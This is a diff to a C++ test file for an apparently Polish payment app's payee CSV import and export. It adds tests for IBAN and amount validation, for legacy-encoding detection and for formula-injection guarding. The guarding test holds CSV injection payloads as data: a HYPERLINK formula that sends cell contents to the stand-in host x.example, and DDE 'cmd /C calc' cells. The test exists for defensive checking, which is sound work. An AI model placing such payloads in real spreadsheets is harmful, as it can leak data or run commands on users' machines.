@@ -5,6 +5,7 @@
 #include "features/payees/presentation/payee_import.h"
 #include "features/store_fixture.h"
 #include "support/fifo.h"
+#include "support/legacy_text.h"
 #include "support/qt_printers.h"
 
 #include <QUrl>
@@ -174,7 +175,6 @@ TEST_F(PayeeExchange, AFileThatCannotBeUsedIsRefusedWithItsReason) {
         {"alias;nazwisko\nA;x\n", u"wiersz 1: nieznana kolumna „nazwisko”"_s},
         {"odbiorca;konto\nx;\n", u"brak kolumny „alias”"_s},
         {"alias;alias\nA;B\n", u"kolumna „alias” powtarza się"_s},
-        {"alias;odbiorca\nA;\xB3\xF3\xBF\n", u"UTF-8"_s},
         {"", u"plik nie zawiera żadnego wiersza"_s},
         {"alias;odbiorca\r\n", u"plik nie zawiera żadnego odbiorcy"_s},
         {R"({"A":{"odbiorca":"x"})", u"niepoprawny JSON"_s},
@@ -202,6 +202,139 @@ TEST_F(PayeeExchange, AFileThatCannotBeUsedIsRefusedWithItsReason) {
     ASSERT_EQ(fromFifo->size(), 1);
     EXPECT_TRUE(fromFifo->first().contains(u"to nie jest zwykły plik"_s));
     EXPECT_EQ(readBytes(bookPath()), bookBefore);
+}
+
+// Every row is held to the form's rules: a payee the form would refuse at "GENERUJ PDF" is
+// listed with its reason, and nothing of the file is written.
+TEST_F(PayeeExchange, RowsTheFormWouldRefuseAreListedWithTheirReason) {
+    plan("alias;konto;kwota\n"
+         "DOBRY;61 1090 1014 0000 0712 1981 2874;12,50\n"
+         "CYFRY;12 1020 1026 0000 0002 0000 0000;\n"
+         "PL CYFRY;PL12 1020 1026 0000 0002 0000 0000;\n"
+         "UJEMNA;;-5\n"
+         "SLOWO;;dużo\n"
+         "ZERO;;0,00\n"
+         "ZA DUZA;;1000000000\n"
+         "WSZYSTKO;12 1020 1026 0000 0002 0000 0000;abc\n");
+    EXPECT_EQ(controller.problems(),
+              (QStringList{
+                  u"wiersz 3: Cyfra kontrolna IBAN jest niepoprawna"_s,
+                  u"wiersz 4: Cyfra kontrolna IBAN jest niepoprawna"_s,
+                  u"wiersz 5: Niepoprawna kwota (dodatnia liczba)"_s,
+                  u"wiersz 6: Niepoprawna kwota (dodatnia liczba)"_s,
+                  u"wiersz 7: Niepoprawna kwota (dodatnia liczba)"_s,
+                  u"wiersz 8: Kwota nie mieści się na blankiecie (najwyżej 999999999,99)"_s,
+                  u"wiersz 9: Cyfra kontrolna IBAN jest niepoprawna, Niepoprawna kwota "
+                  u"(dodatnia liczba)"_s,
+              }));
+    EXPECT_FALSE(controller.canConfirm());
+    EXPECT_FALSE(controller.confirmImport());
+    EXPECT_EQ(readBytes(bookPath()), bookBefore);
+}
+
+// Cells a spreadsheet would run as formulas are guarded in the export and come back exactly.
+TEST_F(PayeeExchange, FormulaCellsAreGuardedInTheExportAndImportBackUnchanged) {
+    const Book hostile = {
+        {u"=CMD"_s, u"=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s,
+         u"+1+cmd|' /C calc'!A0"_s, kKonto, u"12,50"_s, u"-2+3+cmd|' /C calc'!A0"_s,
+         u"@SUM(1+1)*cmd|' /C calc'!A0"_s},
+        {u"APOSTROF"_s, u"'=już z apostrofem"_s, u"'zwykły"_s, {}, {}, u"-"_s, u"Czynsz = 850"_s},
+    };
+    notifier.saveAll(hostile);
+    ASSERT_TRUE(controller.exportTo(QUrl::fromLocalFile(path(u"eksport.csv"_s))));
+    const QString onDisk = QString::fromUtf8(readBytes(path(u"eksport.csv"_s)));
+    for (const QString& guarded :
+         {u"\r\n'=CMD;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Kliknij\"\")\";"_s,
+          u";'+1+cmd|' /C calc'!A0;"_s, u";'-2+3+cmd|' /C calc'!A0;"_s,
+          u";'@SUM(1+1)*cmd|' /C calc'!A0\r\n"_s,
+          u"APOSTROF;''=już z apostrofem;'zwykły;;;'-;"_s}) {
+        EXPECT_TRUE(onDisk.contains(guarded)) << guarded.toStdString() << "\n"
+                                              << onDisk.toStdString();
+    }
+
+    ASSERT_TRUE(QFile::remove(bookPath()));
+    PayeeRepository emptyRepo{[this] { return documentsDir(); }};
+    PayeeNotifier emptyBook{emptyRepo};
+    emptyBook.loadAll();
+    controller.setPayeeNotifier(&emptyBook);
+    controller.prepareImport(QUrl::fromLocalFile(path(u"eksport.csv"_s)));
+    EXPECT_TRUE(controller.problems().isEmpty()) << controller.problems().join(u'\n').toStdString();
+    ASSERT_TRUE(controller.confirmImport());
+    EXPECT_EQ(emptyBook.state().size(), kBook.size() + hostile.size());
+    for (const PayeeModel& payee : kBook + hostile) {
+        EXPECT_TRUE(emptyBook.state().contains(payee)) << payee.odbiorca.toStdString();
+    }
+}
+
+// A spreadsheet in a legacy encoding is not planned until the user has chosen the encoding,
+// seeing the first rows as each reads them; then it imports its own letters.
+TEST_F(PayeeExchange, ALegacyEncodedFileAsksForItsEncodingFirst) {
+    using kwitomat::testing::legacyBytes;
+    const QString capitals = u"alias;odbiorca;tytul\r\n"
+                             u"SM;SPÓŁDZIELNIA MIESZKANIOWA;CZYNSZ\r\nPR;PRÓŻNIA;MĘŻYK\r\n"_s;
+    const QString mixed = u"alias;odbiorca\r\nŚW;Świetlik Źródło\r\n"_s;
+    struct Case {
+        const char* name;
+        QByteArray bytes;
+        QString choose;
+        bool utf8Readable;
+        PayeeModel first;
+    };
+    const Case cases[] = {
+        {"capitals in Windows-1250",
+         legacyBytes(capitals, "WINDOWS-1250"),
+         u"windows-1250"_s,
+         true,
+         {u"SM"_s, u"SPÓŁDZIELNIA MIESZKANIOWA"_s, {}, {}, {}, u"CZYNSZ"_s, {}}},
+        {"capitals in ISO-8859-2",
+         legacyBytes(capitals, "ISO-8859-2"),
+         u"iso-8859-2"_s,
+         true,
+         {u"SM"_s, u"SPÓŁDZIELNIA MIESZKANIOWA"_s, {}, {}, {}, u"CZYNSZ"_s, {}}},
+        {"mixed case in Windows-1250",
+         legacyBytes(mixed, "WINDOWS-1250"),
+         u"windows-1250"_s,
+         false,
+         {u"ŚW"_s, u"Świetlik Źródło"_s, {}, {}, {}, {}, {}}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        plan(c.bytes);
+        ASSERT_TRUE(controller.encodingQuestion());
+        EXPECT_TRUE(controller.problems().isEmpty());
+        EXPECT_FALSE(controller.canConfirm());
+        EXPECT_TRUE(controller.summary().startsWith(u"Plik nie jest zapisany w UTF-8"_s));
+        QStringList codes;
+        QVariantMap chosen;
+        for (const QVariant& v : controller.encodingChoices()) {
+            const QVariantMap choice = v.toMap();
+            codes << choice.value(u"code"_s).toString();
+            if (choice.value(u"code"_s) == c.choose) {
+                chosen = choice;
+            }
+            if (choice.value(u"code"_s) == u"utf-8"_s) {
+                EXPECT_EQ(choice.value(u"readable"_s).toBool(), c.utf8Readable);
+            }
+        }
+        EXPECT_EQ(codes, (QStringList{u"utf-8"_s, u"windows-1250"_s, u"iso-8859-2"_s}));
+        EXPECT_TRUE(chosen.value(u"preview"_s).toString().contains(c.first.odbiorca))
+            << chosen.value(u"preview"_s).toString().toStdString();
+        EXPECT_EQ(readBytes(bookPath()), bookBefore);
+
+        controller.chooseEncoding(c.choose);
+        EXPECT_FALSE(controller.encodingQuestion());
+        EXPECT_EQ(controller.chosenEncoding(), chosen.value(u"name"_s).toString());
+        ASSERT_FALSE(controller.plan().added.isEmpty());
+        EXPECT_EQ(controller.plan().added.first(), c.first);
+        controller.cancelImport();
+    }
+    // What passes for UTF-8 is planned at once.
+    plan("\xEF\xBB\xBF" + capitals.toUtf8());
+    EXPECT_FALSE(controller.encodingQuestion());
+    EXPECT_TRUE(controller.canConfirm());
+    EXPECT_EQ(controller.chosenEncoding(), QString());
+    plan(capitals.toUtf8());
+    EXPECT_TRUE(controller.canConfirm());
 }
 
 TEST_F(PayeeExchange, AnotherBookFileIsImportedByTheBookRules) {
